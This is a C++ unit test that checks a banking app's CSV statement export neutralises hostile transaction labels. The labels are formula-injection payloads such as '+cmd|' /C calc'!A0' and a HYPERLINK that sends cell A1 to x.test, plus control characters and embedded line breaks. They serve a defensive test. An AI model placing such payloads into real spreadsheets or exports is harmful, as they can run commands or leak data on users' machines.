// Labels an outsider chose (a transfer's text is the sender's) brought by the fake service,
// then exported by the command line: the statement CSV reads back with a standard reader as
// one row per line, and no text cell runs in a spreadsheet.
#include "support/AppTestData.h"
#include "support/ChildProcess.h"

#include <gtest/gtest.h>

#include <fstream>

namespace qv {
namespace {

namespace fs = std::filesystem;

const std::vector<std::string>& Libelles() {
  static const std::vector<std::string> l = {
      "=HYPERLINK(\"http://x.test/?\"&A1,\"clic\")",
      "+cmd|' /C calc'!A0",
      "-2+3+cmd|' /C calc'!A0",
      "@SUM(1+1)*cmd|' /C calc'!A0",
      "\"VIR DUPONT ouvre une cellule",
      "\tTAB=1+1",
      std::string("NUL\0 ESC\x1B BEL\x07 DEL\x7F fin", 23),
      "VIR\r\nSUR DEUX LIGNES;ET UN POINT-VIRGULE",
  };
  return l;
}

test::FakeJson DonneesHostiles() {
  test::FakeJson ds = test::AppDataSet();
  int k = 0;
  for (const std::string& libelle : Libelles()) {
    const std::string id = std::to_string(9000101 + k);
    const std::string jour = "2026-02-" + std::string(k < 9 ? "0" : "") + std::to_string(k + 1);
    ds["transactions"].push_back(test::FakeJson{{"id", std::stoll(id)},
                                                {"clean_description", libelle},
                                                {"provider_description", libelle},
                                                {"amount", k % 2 ? 10.0 + k : -10.0 - k},
                                                {"date", jour},
                                                {"booking_date", jour},
                                                {"transaction_date", jour},
                                                {"value_date", jour},
                                                {"updated_at", jour + "T10:00:00Z"},
                                                {"currency_code", "EUR"},
                                                {"operation_type", "transfer"},
                                                {"account_id", 2001},
                                                {"deleted", false},
                                                {"future", false}});
    ++k;
  }
  return ds;
}

// A standard reader (Python's csv module) over the file: its row count, the cells of each
// row, and the cells that a spreadsheet would run or read as the start of a quoted cell.
constexpr const char* kLecteurCsv = R"(import csv, sys
rows = list(csv.reader(open(sys.argv[1], encoding='cp1252', newline=''), delimiter=';'))
print(len(rows))
print(sorted(set(len(r) for r in rows)))
print([c for r in rows for c in r if c[:1] in ('=', '+', '-', '@', '\t', '"')])
)";

TEST(HostileLabelsTest, TheStatementCsvOfHostileLabelsReadsAsOneRowPerLineAndRunsNothing) {
  test::AppInstallation inst(DonneesHostiles());
  inst.Seed();
  ASSERT_EQ(test::RunChild(QUORVANE_BINARY, {"synchro", test::kAppCode}).exitStatus, 0);
  const fs::path out = inst.folder.path() / "sorties";
  const int lignes = int(Libelles().size()) + 2; // and the account's own two lines
  const test::ChildResult r = test::RunChild(
      QUORVANE_BINARY, {"export", test::kAppCode, test::kAppIbanB, "-", "-", "CSV", out.string(), "NON"});
  ASSERT_EQ(r.exitStatus, lignes) << r.err;

  std::vector<fs::path> fichiers;
  for (const auto& e : fs::directory_iterator(out)) fichiers.push_back(e.path());
  ASSERT_EQ(fichiers.size(), 1u);
  const std::string texte = test::ReadFile(fichiers[0]);
  const std::string golden = std::string(QUORVANE_TEST_DATA) + "/export/statement_hostile_labels.csv";
  if (std::getenv("QUORVANE_UPDATE_GOLDEN")) std::ofstream(golden, std::ios::binary) << texte;
  EXPECT_EQ(texte, test::ReadFile(golden));

  const test::ChildResult lu = test::RunChild("/usr/bin/python3", {"-c", kLecteurCsv, fichiers[0].string()});
  ASSERT_EQ(lu.exitStatus, 0) << lu.err;
  EXPECT_EQ(lu.out, std::to_string(lignes + 1) + "\n[10]\n[]\n");
}

} // namespace
} // namespace qv
